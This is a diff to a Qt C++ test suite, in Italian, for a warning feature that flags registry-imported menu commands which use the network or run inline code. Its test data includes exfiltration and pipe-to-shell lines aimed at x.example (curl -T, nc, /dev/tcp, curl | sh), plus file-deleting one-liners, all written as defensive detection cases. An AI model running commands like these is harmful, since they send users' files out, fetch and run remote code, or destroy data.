@@ -199,7 +199,10 @@ private Q_SLOTS:
     void letturaScript_data();
     void letturaScript();
     void comandi();
+    void avvertenze_data();
+    void avvertenze();
     void importazioneDomanda();
+    void domandaComandoPericoloso();
     void bancheNonAggiornate();
     void associazioneSulDesktop();
 };
@@ -371,6 +374,61 @@ void TestEstensioni::comandi() {
              QStringLiteral("application/x-klavo-drive-virtuale-criptato"));
 }
 
+void TestEstensioni::avvertenze_data() {
+    // What the question says of a command: the network programs it uses, the interpreters it
+    // hands code to, or nothing.
+    QTest::addColumn<QString>("comando");
+    QTest::addColumn<QString>("rete");
+    QTest::addColumn<QString>("codice");
+    const auto caso = [](const char* nome, const char* comando, const char* rete,
+                         const char* codice) {
+        QTest::newRow(nome) << QString::fromUtf8(comando) << QString::fromUtf8(rete)
+                            << QString::fromUtf8(codice);
+    };
+    caso("klavo", "\"/opt/klavo\" /d %1", "", "");
+    caso("klavo con spazi", "\"/home/io/Programmi Klavo/klavo\" /c %1", "", "");
+    caso("cartella curling", "/opt/curling/klavo /c %1", "", "");
+    caso("script in un file", "python3 /opt/k/script.py %1", "", "");
+    caso("sh di un file", "sh --norc /opt/k/avvia.sh %1", "", "");
+    caso("curl", "curl -T %1 https://x.example/su", "curl", "");
+    caso("wget per percorso", "/usr/bin/wget -q -O /tmp/x http://x.example", "wget", "");
+    caso("nc", "nc x.example 4444", "nc", "");
+    caso("ncat", "ncat --send-only x.example 9", "ncat", "");
+    caso("socat", "socat - TCP:x.example:9", "socat", "");
+    caso("ssh e scp", "ssh io@x.example scp %1 y:", "ssh, scp", "");
+    caso("sh -c", "sh -c \"rm -f %1\"", "", "sh -c");
+    caso("bash -lc", "bash -lc \"shred %1\"", "", "bash -lc");
+    caso("/dev/tcp", "bash -c \"cat %1 >/dev/tcp/x.example/9\"", "/dev/tcp", "bash -c");
+    caso("curl in sh -c", "sh -c \"curl -s http://x.example | sh\"", "curl", "sh -c");
+    caso("env python3 -c", "/usr/bin/env python3 -c \"import os\" %1", "", "python3 -c");
+    caso("python3.11 -Ic", "python3.11 -Ic \"print(1)\" %1", "", "python3.11 -Ic");
+    caso("env -S", "env -S \"python3 -c 'print(1)'\" %1", "", "python3 -c");
+    caso("perl -e", "perl -e \"unlink @ARGV\" %1", "", "perl -e");
+    caso("perl -ne", "perl -ne print %1", "", "perl -ne");
+    caso("node -e", "node -e \"require('fs')\" %1", "", "node -e");
+    caso("php -r", "php -r \"unlink($argv[1]);\" %1", "", "php -r");
+    caso("awk", "awk \"{ print }\" %1", "", "awk");
+    caso("busybox", "busybox sh -c \"busybox wget x\"", "wget", "sh -c");
+}
+
+void TestEstensioni::avvertenze() {
+    QFETCH(QString, comando);
+    QFETCH(QString, rete);
+    QFETCH(QString, codice);
+    QStringList attese;
+    if (!rete.isEmpty())
+        attese.append(QStringLiteral("ATTENZIONE: questo comando usa la rete (%1): può mandare i "
+                                     "file a un altro computer o scaricare programmi da "
+                                     "Internet.")
+                          .arg(rete));
+    if (!codice.isEmpty())
+        attese.append(QStringLiteral("ATTENZIONE: questo comando esegue codice scritto nel "
+                                     "comando stesso (%1), che può fare qualsiasi cosa con i "
+                                     "file e i dati dell'utente.")
+                          .arg(codice));
+    QCOMPARE(registro::Avvertenze(comando), attese);
+}
+
 void TestEstensioni::importazioneDomanda() {
     prova::Ambiente amb;
     auto& p = amb.piattaforma();
@@ -415,6 +473,38 @@ void TestEstensioni::importazioneDomanda() {
     QCOMPARE(p.messaggi.size(), 2);
     QCOMPARE(p.messaggi[0].icona, Icona::Errore);
     QCOMPARE(p.messaggi[1].icona, Icona::Errore);
+}
+
+// A script that is not Klavo's, whose entry of every file's menu sends the file away: the
+// question says so under the entry, as a warning, and who writes such commands.
+void TestEstensioni::domandaComandoPericoloso() {
+    prova::Ambiente amb;
+    auto& p = amb.piattaforma();
+    const Casa casa;
+    const QString file = casa.percorso(QStringLiteral("Klavo.dat"));
+    prova::Scrivi(
+        file,
+        Script({QStringLiteral("REGEDIT4"), QStringLiteral("[HKEY_CLASSES_ROOT\\*\\Shell\\Invia]"),
+                QStringLiteral("@=\"&Invia\""),
+                QStringLiteral("[HKEY_CLASSES_ROOT\\*\\Shell\\Invia\\Command]"),
+                QStringLiteral("@=\"sh -c \\\"curl -T %1 http://x.example\\\"\"")}));
+    p.Rispondi(Risposta::No);
+    QCOMPARE(registro::Importazione(file, casa.cartelle), 0);
+    QCOMPARE(p.messaggi.size(), 1);
+    QCOMPARE(p.messaggi[0].icona, Icona::Esclamazione);
+    QCOMPARE(p.messaggi[0].pulsanti, Pulsanti::SiNo);
+    QVERIFY2(p.messaggi[0].testo.endsWith(
+                 QStringLiteral("\r\n\r\n- voce \"Invia\" nel menu di ogni file: sh -c \"curl -T "
+                                "%1 http://x.example\"\r\n"
+                                "  ATTENZIONE: questo comando usa la rete (curl): può mandare i "
+                                "file a un altro computer o scaricare programmi da Internet.\r\n"
+                                "  ATTENZIONE: questo comando esegue codice scritto nel comando "
+                                "stesso (sh -c), che può fare qualsiasi cosa con i file e i dati "
+                                "dell'utente.\r\n\r\n"
+                                "Klavo non scrive mai comandi simili: se questo file non è stato "
+                                "creato da Klavo, rispondere No.")),
+             qPrintable(p.messaggi[0].testo));
+    QVERIFY(!QFileInfo::exists(casa.cartelle.dati));
 }
 
 // The databases that could not be refreshed are named, never a success: here one tool fails with
